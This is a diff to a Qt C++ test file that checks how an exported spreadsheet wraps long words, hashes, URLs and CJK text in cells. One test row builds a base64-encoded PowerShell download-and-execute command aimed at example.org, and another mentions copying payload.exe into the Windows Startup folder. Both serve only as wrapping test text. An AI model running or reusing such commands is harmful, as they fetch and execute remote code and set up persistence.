@@ -16,6 +16,7 @@
 #include <QLabel>
 #include <QPointer>
 #include <QTabWidget>
+#include <QTextLayout>
 #include <QTableView>
 #include <QTemporaryDir>
 #include <QToolButton>
@@ -351,6 +352,47 @@ struct HtmlPage
     QList<QList<HtmlCell>> rows;
 };
 
+// A text of `length` characters: numbered words between blanks.
+QString wordsOfLength(qsizetype length)
+{
+    QString text;
+    text.reserve(length + 16);
+    for (int n = 0; text.size() < length; ++n)
+        text += QStringLiteral("word%1 ").arg(n % 1000);
+    text.truncate(length);
+    return text;
+}
+
+// The text as a workbook cell or the page holds it: line feeds only.
+QString withLineFeeds(QString text)
+{
+    return text.replace(QStringLiteral("\r\n"), QStringLiteral("\n"));
+}
+
+// The grid's font as laid out in a workbook: pixels at 96 per inch.
+struct WorkbookFont
+{
+    WorkbookFont() : font(QStringLiteral("MS Sans Serif")), device(1, 1, QImage::Format_RGB32)
+    {
+        font.setPointSize(8);
+        device.setDotsPerMeterX(qRound(96 / 0.0254));
+        device.setDotsPerMeterY(qRound(96 / 0.0254));
+    }
+    // The text laid out on one line: its width and its height in pixels,
+    // whatever fonts draw its characters.
+    QSizeF oneLine(const QString &text)
+    {
+        QTextLayout layout(text, font, &device);
+        layout.beginLayout();
+        QTextLine line = layout.createLine();
+        line.setLineWidth(1e9);
+        layout.endLayout();
+        return {line.naturalTextWidth(), line.height()};
+    }
+    QFont font;
+    QImage device;
+};
+
 void writeFile(const QString &path, const QByteArray &bytes)
 {
     QFile file(path);
@@ -399,6 +441,8 @@ private slots:
     void workbookReadBack();
     void workbookRowsShowEveryLine_data();
     void workbookRowsShowEveryLine();
+    void workbookRowsBreakWordsAsTheSpreadsheetDoes_data();
+    void workbookRowsBreakWordsAsTheSpreadsheetDoes();
     void pageReadBack();
     void failedExportKeepsExistingFile_data();
     void failedExportKeepsExistingFile();
@@ -1081,6 +1125,85 @@ void TestGrid::workbookRowsShowEveryLine()
     QCOMPARE(book.heights[0], book.defaultHeight);
     QCOMPARE(book.heights[2], book.defaultHeight);
     QCOMPARE(book.defaultHeight, 15.0);
+}
+
+void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes_data()
+{
+    // A word wider than its column is broken wherever it must, as the
+    // spreadsheet breaks it; so is text of characters beyond Latin-1.
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<int>("columnWidth"); // pixels; 0: the column's width at start
+    const QString hash = QStringLiteral("e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
+    QString script;
+    for (int i = 0; i < 2; ++i)
+        script += QStringLiteral("IEX (New-Object Net.WebClient).DownloadString('https://example.org/stage%1.ps1'); ").arg(i);
+    const QByteArray utf16(reinterpret_cast<const char *>(script.utf16()), script.size() * 2);
+    const QString encoded = QString::fromLatin1(utf16.toBase64());
+    QTest::newRow("a hash") << hash << 0;
+    QTest::newRow("hashes, one a line") << hash + QStringLiteral("\r\n") + hash.toUpper() << 0;
+    QTest::newRow("a base64 command") << QStringLiteral("powershell.exe -NoProfile -EncodedCommand ") + encoded << 0;
+    QTest::newRow("a Windows path") << QStringLiteral("Copies ")
+                                           + QStringLiteral("C:\\ProgramData\\Microsoft\\Windows\\Start_Menu\\Programs\\").repeated(4)
+                                           + QStringLiteral("payload.exe into place.")
+                                    << 0;
+    QTest::newRow("an address") << QStringLiteral("https://example.org/downloads/") + QStringLiteral("a1b2c3d4e5f6").repeated(6)
+                                       + QStringLiteral("?token=") + QStringLiteral("Zm9vYmFy").repeated(5)
+                                << 0;
+    QTest::newRow("words") << wordsOfLength(300) << 0;
+    QTest::newRow("CJK in a narrow column")
+        << QString::fromUtf8("\xe8\xbf\x9c\xe7\xa8\x8b\xe6\x89\xa7\xe8\xa1\x8c\xe5\x91\xbd\xe4\xbb\xa4"
+                             "\xe5\xb9\xb6\xe8\xae\xb0\xe5\xbd\x95\xe7\xbb\x93\xe6\x9e\x9c").repeated(2)
+        << 70;
+    // Wider than any Latin-1 character, and so few that as many Latin-1
+    // characters would fit on one line of the column.
+    QTest::newRow("wide characters in a narrow column") << QString::fromUtf8("\xe2\x80\xb1").repeated(4) << 66;
+}
+
+void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes()
+{
+    QFETCH(QString, text);
+    QFETCH(int, columnWidth);
+    Fixture db(Fixture::Place::BesideProgram);
+    insertTest(db, {.n = 1, .order = "1", .description = text});
+    QTemporaryDir dir;
+    ScriptedPlatform platform;
+    Program p;
+    p.loadPlan();
+    const int column = p.column(QStringLiteral("Description"));
+    if (columnWidth > 0)
+        p.grid->setColumnWidth(column, columnWidth);
+    const int textWidth = p.grid->columnWidth(column) - 6; // less the cell's margins
+
+    const QString path = dir.filePath(QStringLiteral("plan.xlsx"));
+    platform.answerSave(path);
+    p.click("BitBtnExportGridToExcel");
+    QVERIFY(platform.errors.isEmpty());
+    const Workbook book(path);
+    QVERIFY(book.valid);
+    QCOMPARE(book.rows[1][2].text, withLineFeeds(text));
+
+    // Each line of the cell is at most the column's width: the row holds at
+    // least as many lines as the text's width (less the blanks where lines
+    // may end) needs, each as tall as the fonts that draw the text make it.
+    WorkbookFont measure;
+    int fewestLines = 0;
+    int mostLines = 0;
+    double linePixels = 0;
+    for (const QString &line : withLineFeeds(text).split(QLatin1Char('\n'))) {
+        const QSizeF one = measure.oneLine(line);
+        const double blanks = line.count(QLatin1Char(' ')) * measure.oneLine(QStringLiteral(" ")).width();
+        fewestLines += std::max(1, int(std::ceil((one.width() - blanks) / textWidth)));
+        // A line ends early only when what follows does not fit on it, so
+        // every two lines hold more than the column's width.
+        mostLines += 2 * int(std::ceil(one.width() / textWidth)) + 1;
+        linePixels = std::max(linePixels, one.height());
+    }
+    const double line = linePixels * 72 / 96;
+    const double height = book.heights[1];
+    const QString shown = QStringLiteral("%1 pt, a line %2 pt, %3 to %4 lines")
+                              .arg(height).arg(line).arg(fewestLines).arg(mostLines);
+    QVERIFY2(height >= fewestLines * line, qPrintable(shown));
+    QVERIFY2(height <= (mostLines + 1) * line + 1 || height == book.defaultHeight, qPrintable(shown));
 }
 
 void TestGrid::pageReadBack()
